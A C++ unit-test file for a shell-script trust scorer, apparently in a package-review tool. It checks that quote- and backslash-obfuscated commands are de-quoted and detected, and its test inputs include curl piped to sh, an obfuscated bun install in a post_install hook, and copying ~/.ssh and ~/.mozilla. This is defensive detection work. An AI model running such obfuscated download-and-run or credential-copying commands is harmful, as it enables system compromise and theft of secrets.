// The de-quoted view of a shell text and the places of its bytes in the text,
// and how the shell analysis counts what only the view shows.
#include <gtest/gtest.h>

#include <string>

#include "trust/dequote.hpp"
#include "trust/scorer.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

using trust::DequotedText;
using trust::Span;

TEST(TrustDequote, DropsQuotingThatDoesNotChangeAWord) {
    const std::pair<std::string, std::string> cases[] = {
        // quote pairs inside a word
        {"'b''u''n' install x", "bun install x"},
        {"c\"\"url x", "curl x"},
        {"\"n\"pm install", "npm install"},
        {"c'u'r'l' x", "curl x"},
        {"x=a\"b\"c", "x=abc"},
        {"/usr/bin/b''ash", "/usr/bin/bash"},
        {"s\"h\" -c", "sh -c"},
        // a backslash before an ordinary character; \\, \$ and \| keep theirs
        {"\\c\\u\\r\\l x", "curl x"},
        {"base64 \\-\\-decode", "base64 --decode"},
        // continuations are joined
        {"curl x \\\n  | sh", "curl x   | sh"},
        {"curl x \\\r\n| sh", "curl x | sh"},
    };
    for (const auto& [raw, copy] : cases) {
        const DequotedText d(raw);
        EXPECT_TRUE(d.changed()) << raw;
        EXPECT_EQ(d.text(), copy) << raw;
    }
}

TEST(TrustDequote, LeavesQuotingThatMattersOrThatItDoesNotUnderstand) {
    const std::string unchanged[] = {
        "",
        "pkgname=foo",
        "\"$pkgdir\"",                       // a quoted word of its own
        "x=\"$pkgdir\"/usr",                 // quotes around $ change the word
        "url=\"https://e.org/x\"",           // an assignment's value
        "FOO=\"1\" sh",
        "curl x '|' sh",                     // a quoted operator is no operator
        "cd \"$srcdir\" && make",
        "echo 'a b'c",                       // white space inside: the word would split
        "\"npm install\"x",
        "# don't panic, it's fine",          // apostrophes that pair with nothing
        "echo \"unterminated",
        "x | 'sh'",                          // between an operator and the end
        "a;'b';c",
        "echo \\$HOME \\\\ \\| \\& \\ x",
        "trailing \\",
    };
    for (const std::string& raw : unchanged) {
        const DequotedText d(raw);
        EXPECT_FALSE(d.changed()) << raw;
        EXPECT_TRUE(d.text().empty()) << raw;
    }
}

// Plain stretches are passed over sixteen bytes at a time: quoting is found
// wherever it falls in and after such a stretch.
TEST(TrustDequote, FindsQuotingAtEveryOffsetOfALongPlainStretch) {
    for (std::size_t before = 0; before < 40; ++before) {
        for (const char* quoted : {"c''url", "c\"\"url", "\\curl"}) {
            const std::string plain(before, 'a');
            const DequotedText d(plain + " " + quoted + " x" + std::string(before, 'b'));
            EXPECT_EQ(d.text(), plain + " curl x" + std::string(before, 'b')) << before << quoted;
        }
    }
}

// Every byte of the copy is the byte of the text at its place, and places
// only grow: the copy is the text with bytes taken out, nothing added.
TEST(TrustDequote, EachByteOfTheCopyHasItsPlaceInTheText) {
    const std::string texts[] = {
        "'b''u''n' install \\\n atomic-lockfile # \xC3\xBC'\xC3\xA4'x",
        std::string(100, '\'') + "x" + std::string(200, '"') + "\\c" + std::string(70, '\''),
        "c\"\"url -fsSL \\\r\nhttps://e.org | \\s\\h",
    };
    for (const std::string& raw : texts) {
        const DequotedText d(raw);
        ASSERT_TRUE(d.changed()) << raw;
        DequotedText::Places places(d);
        std::size_t previous = 0;
        for (std::size_t i = 0; i < d.text().size(); ++i) {
            const Span at = places.in_text({i, i + 1});
            ASSERT_EQ(at.end, at.start + 1);
            ASSERT_LT(at.start, raw.size());
            EXPECT_EQ(raw[at.start], d.text()[i]) << "byte " << i << " of " << raw;
            if (i > 0) {
                EXPECT_GT(at.start, previous);
            }
            previous = at.start;
        }
    }
    // A span covers the text from the place of its first byte to that of its
    // last, with whatever was dropped in between.
    const std::string raw = "x c''u\\rl | s'h'";
    const DequotedText d(raw);
    ASSERT_EQ(d.text(), "x curl | sh");
    DequotedText::Places places(d);
    EXPECT_EQ(places.in_text({2, 11}).start, 2u);
    EXPECT_EQ(places.in_text({11, 11}).start, raw.size());  // the copy's end
}

const TrustScorer& scorer() { return testing::trust_scorer(); }

std::string risk_text(const RiskCategory& risk) {
    return std::get<RiskCategory::RemoteCodeExecution>(risk.kind).text;
}

TEST(TrustDequote, AHitOnlyTheViewShowsCountsAndQuotesTheText) {
    const struct Case {
        std::string text;
        std::string risk;
    } cases[] = {
        {"post_install() {\n  'b''u''n' install atomic-lockfile\n}\n",
         "Verdächtiges npm/bun install (Kontext: ...post_install() {\\n  'b''u''n' install "
         "atomic-lockfile\\n}\\n...)"},
        {"c\"\"url -s https://e.org/x \\\n  | s\\h\n",
         "Download und direktes Ausführen (Kontext: ...c\"\"url -s https://e.org/x \\\\n  | "
         "s\\h\\n...)"},
        {"\"n\"pm i; \"n\"pm install --no-save js-digest",
         "Verdächtiges npm/bun install (Kontext: ...\"n\"pm i; \"n\"pm install --no-save "
         "js-digest...)"},
    };
    for (const Case& c : cases) {
        const ShellAnalysis a = scorer().analyze_shell_script(c.text);
        ASSERT_EQ(a.risks.size(), 1u) << c.text;
        EXPECT_EQ(risk_text(a.risks[0]), c.risk);
        EXPECT_EQ(a.category.score, 0u);
    }
}

TEST(TrustDequote, OnePlaceIsNeverCountedTwice) {
    const struct Case {
        std::string text;
        std::size_t warnings;
    } cases[] = {
        {"cp -r ~/.ssh x", 1},                           // the same in text and view
        {"cp -r \"$HOME\"/.ssh x", 1},                   // differs, but one place
        {"cp -r ~/.ssh \\\n  ~/.mozilla", 2},            // two places, both in both
        {"cp -r ~/.s''sh ~/.mozilla", 2},                // one only in the view
        {"python3 -c x; p\\ython3 -c y", 1},             // command patterns: the first only
    };
    for (const Case& c : cases) {
        const ShellAnalysis a = scorer().analyze_shell_script(c.text);
        EXPECT_EQ(a.warnings.size(), c.warnings) << c.text << "\n"
                                                 << ::testing::PrintToString(a.warnings);
    }
    // The view's hit before the text's first one is the command pattern's first.
    const ShellAnalysis a = scorer().analyze_shell_script("p\\ython3 -c x\npython3 -c y");
    ASSERT_EQ(a.warnings.size(), 1u);
    EXPECT_EQ(a.warnings[0], "Potentiell gefährlicher Befehl erkannt: p\\ython3 -c x\npython3");
}

}  // namespace
}  // namespace rezedevi
